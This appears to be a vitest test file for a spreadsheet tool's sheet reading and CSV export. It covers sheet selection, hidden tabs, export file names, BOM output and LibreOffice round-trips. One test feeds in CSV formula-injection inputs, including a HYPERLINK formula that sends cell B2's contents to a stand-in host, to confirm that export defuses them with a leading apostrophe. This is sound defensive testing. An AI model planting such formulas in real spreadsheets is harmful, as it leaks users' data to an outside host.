import { readFile, readdir, writeFile } from 'node:fs/promises';
import path from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { createBookCache } from './bookLoad';
import { createChangeLog } from './changeLog';
import { localSheetReads } from './sheetReads';
import { csvSafeText } from './csvWrite';
import { csvExportName, exportSheetCsv, pickSheet, readSheet, type SheetChannelContext } from './sheetChannels';
import ExcelJS from 'exceljs';
import { needSoffice, officeXlsxOfCsv } from './libreOffice.testkit';
import { tempDir, writeBook } from './sheetFixtures.testkit';

let t: Awaited<ReturnType<typeof tempDir>>;
let answers: (string | { auto: string } | undefined)[];
let asked: { name: string; filters: unknown }[];
let warnings: string[];
let ctx: SheetChannelContext;

beforeEach(async () => {
  t = await tempDir();
  answers = [];
  asked = [];
  warnings = [];
  const root = t.dir;
  ctx = {
    // Like the host's: inside the folder as given, else by file name in it.
    async locate(p) {
      if (path.isAbsolute(p) && p.startsWith(root + path.sep)) return p;
      const name = path.basename(p);
      return (await readdir(root)).includes(name) ? path.join(root, name) : undefined;
    },
    async saveDialog(name, filters) {
      asked.push({ name, filters });
      const p = answers.shift();
      return p === undefined ? undefined : typeof p === 'string' ? { path: p, auto: false } : { path: p.auto, auto: true };
    },
    reads: localSheetReads(createBookCache((p) => p)),
    changes: createChangeLog((p) => p),
    warn: (line) => warnings.push(line),
  };
});
afterEach(() => t.done());

async function salesBook(name: string, sheets: string[]) {
  return writeBook(t.file(name), (wb) => {
    for (const s of sheets) wb.addWorksheet(s).getCell('A1').value = s;
  });
}

describe('pickSheet', () => {
  it.each([
    [undefined, 2],
    [{ name: 'B' }, 1],
    [{ name: 'X', index: 0 }, 0],
    [{ index: 3 }, 2],
    [{ index: 1.5 }, 2],
    [{ name: 'C', index: 0 }, 2],
    ['B', 2],
  ])('%j → %i', (req, want) => {
    expect(pickSheet(['A', 'B', 'C'], req, 2)).toBe(want);
  });
});

it('export names replace characters a file name cannot hold', () => {
  expect(csvExportName('/d/Sales.xlsx', 'A/B', 2)).toBe('Sales - A-B.csv');
  expect(csvExportName('/d/r.v1.xlsm', 'a\\b:c*d?e<f>g|h', 3)).toBe('r.v1 - a-b-c-d-e-f-g-h.csv');
});

describe('result:sheet:read', () => {
  it.each([[''], [undefined], [42], ['nothing.xlsx'], ['/elsewhere/nothing.csv']])('%j is notfound', async (p) => {
    expect(await readSheet(ctx, p)).toEqual({ ok: false, reason: 'notfound' });
  });

  it('serves a hidden sheet asked by name, a very hidden one never; lists every tab', async () => {
    const file = await writeBook(t.file('Tabs.xlsx'), (wb) => {
      wb.addWorksheet('Open').getCell('A1').value = 'open';
      wb.addWorksheet('Hid', { state: 'hidden' }).getCell('A1').value = 'hid';
      wb.addWorksheet('Deep', { state: 'veryHidden' }).getCell('A1').value = 'deep';
    });
    const hid = await readSheet(ctx, file, { name: 'Hid' });
    expect(hid).toMatchObject({ ok: true, name: 'Tabs.xlsx', path: file, ext: 'xlsx', sheet: { name: 'Hid', index: 1 } });
    const deep = await readSheet(ctx, '/other/place/Tabs.xlsx', { index: 2 });
    expect(deep).toMatchObject({ ok: true, sheet: { name: 'Open', index: 0 } });
    if (!deep.ok) throw new Error('read failed');
    expect(deep.tabs).toEqual([
      { name: 'Open', hidden: false },
      { name: 'Hid', hidden: true },
      { name: 'Deep', hidden: true },
    ]);
    const again = await readSheet(ctx, file, { index: 0 });
    expect(again.ok && again.sheet).toBe(deep.sheet);
  });

  it('carries the change record and the load reasons', async () => {
    const file = await salesBook('Sales.xlsx', ['S']);
    ctx.changes.recordChanges(file, { at: 1, cells: { S: ['A1'] }, latest: { S: ['A1'] } });
    expect(await readSheet(ctx, file)).toMatchObject({ ok: true, changed: { at: 1 } });
    await writeFile(t.file('old.xls'), 'x');
    await writeFile(t.file('notes.txt'), 'x');
    await writeFile(t.file('bad.xlsx'), 'x');
    expect(await readSheet(ctx, 'old.xls')).toEqual({ ok: false, reason: 'xls' });
    expect(await readSheet(ctx, 'notes.txt')).toEqual({ ok: false, reason: 'unsupported' });
    expect(await readSheet(ctx, 'bad.xlsx')).toEqual({ ok: false, reason: 'failed' });
    expect(warnings).toEqual([]);
  });
});

describe('result:sheet:exportCsv', () => {
  it.each([
    ['Sales.xlsx', ['Only'], undefined, 'Sales.csv'],
    ['Sales.xlsx', ['Q1', 'Q2', 'Q3'], { name: 'Q1' }, 'Sales - Q1.csv'],
    ['Sales.xlsx', ['X', 'A"B'], { index: 1 }, 'Sales - A-B.csv'],
  ])('%s %j %j suggests %s', async (name, sheets, req, want) => {
    const file = await salesBook(name, sheets);
    expect(await exportSheetCsv(ctx, file, req)).toEqual({ ok: false, reason: 'canceled' });
    expect(asked).toEqual([{ name: want, filters: [{ name: 'CSV', extensions: ['csv'] }] }]);
  });

  it('writes a BOM and number text from a CSV source, replacing a file already there', async () => {
    await writeFile(t.file('in.csv'), '이름,값\n김,1.50\n,1e5\n');
    const out = t.file('out.csv');
    await writeFile(out, 'old');
    answers.push(out);
    expect(await exportSheetCsv(ctx, 'in.csv')).toEqual({ ok: true, path: out });
    const bytes = await readFile(out);
    expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    expect(bytes.subarray(3).toString('utf8')).toBe('이름,값\r\n김,1.5\r\n,100000\r\n');
  });

  it('saved to a name chosen without asking (no save window), it says so and never replaces a file there', async () => {
    await writeFile(t.file('in.csv'), 'a,1\n');
    const out = t.file('auto.csv');
    answers.push({ auto: out });
    expect(await exportSheetCsv(ctx, 'in.csv')).toEqual({ ok: true, path: out, auto: true });
    expect((await readFile(out)).subarray(3).toString('utf8')).toBe('a,1\r\n');
    await writeFile(out, 'mine');
    answers.push({ auto: out });
    expect(await exportSheetCsv(ctx, 'in.csv')).toEqual({ ok: false, reason: 'failed' });
    expect(await readFile(out, 'utf8')).toBe('mine');
  });

  it('turns every failure into notfound or failed with a warning', async () => {
    expect(await exportSheetCsv(ctx, '')).toEqual({ ok: false, reason: 'notfound' });
    await writeFile(t.file('old.xls'), 'x');
    expect(await exportSheetCsv(ctx, 'old.xls')).toEqual({ ok: false, reason: 'failed' });
    const file = await salesBook('One.xlsx', ['S']);
    answers.push(path.join(t.dir, 'no', 'such', 'dir.csv'));
    expect(await exportSheetCsv(ctx, file)).toEqual({ ok: false, reason: 'failed' });
    expect(warnings).toHaveLength(2);
    expect(warnings.every((w) => w.startsWith('[sheet] export failed: '))).toBe(true);
  });

  it('writes texts a spreadsheet would run as formulas with a leading apostrophe, and LibreOffice keeps them as text', async (tctx) => {
    const texts = ['=HYPERLINK("http://x.test/?"&B2,"열기")', '+1+2', '-3+4', '@SUM(1)', '\t=1', '한글 =1', "'=이미"];
    const file = await writeBook(t.file('Inject.xlsx'), (wb) => {
      const ws = wb.addWorksheet('S');
      for (const v of texts) ws.addRow([v, -5]);
    });
    const out = t.file('inject.csv');
    answers.push(out);
    expect(await exportSheetCsv(ctx, file)).toEqual({ ok: true, path: out });
    const body = (await readFile(out)).subarray(3).toString('utf8');
    expect(body.split('\r\n').slice(0, texts.length)).toEqual([
      '"\'=HYPERLINK(""http://x.test/?""&B2,""열기"")",-5',
      "'+1+2,-5",
      "'-3+4,-5",
      "'@SUM(1),-5",
      '\'\t=1,-5',
      '한글 =1,-5',
      "'=이미,-5",
    ]);
    // A stored workbook cannot hold a leading CR (its XML reads it as LF); the rule still covers one.
    expect(csvSafeText('\r=1')).toBe("'\r=1");
    const soffice = await needSoffice(tctx);
    if (!soffice) return;
    const back = new ExcelJS.Workbook();
    await back.xlsx.readFile(await officeXlsxOfCsv(soffice, out, t.dir));
    back.worksheets[0].eachRow((row) => row.eachCell((c) => expect(c.formula).toBeUndefined()));
    expect(back.worksheets[0].getCell('B1').value).toBe(-5);
  }, 180_000);

  it('writes a CSV that LibreOffice opens with the same values', async (tctx) => {
    const file = await writeBook(t.file('Styled.xlsx'), (wb) => {
      const ws = wb.addWorksheet('매출');
      ws.addRow(['지점', '금액', '비고']);
      ws.addRow(['서울, 본점', 1234.5, 'say "hi"']);
      ws.addRow(['부산', 0.25, ' 앞 공백']);
      ws.getCell('B3').numFmt = '0%';
      ws.getCell('A1').font = { bold: true };
      ws.mergeCells('C4:D4');
    });
    const out = t.file('export.csv');
    answers.push(out);
    expect(await exportSheetCsv(ctx, file)).toEqual({ ok: true, path: out });
    const soffice = await needSoffice(tctx);
    if (!soffice) return;
    const back = new ExcelJS.Workbook();
    await back.xlsx.readFile(await officeXlsxOfCsv(soffice, out, t.dir));
    // LibreOffice stores texts that mix scripts as rich text runs.
    const plain = (v: unknown) => (v && typeof v === 'object' && 'richText' in v ? (v as { richText: { text: string }[] }).richText.map((r) => r.text).join('') : v);
    const rows = back.worksheets[0].getSheetValues().slice(1).map((r) => (r as unknown[]).slice(1).map(plain));
    expect(rows).toEqual([
      ['지점', '금액', '비고'],
      ['서울, 본점', 1234.5, 'say "hi"'],
      ['부산', 0.25, ' 앞 공백'],
    ]);
  }, 180_000);
});
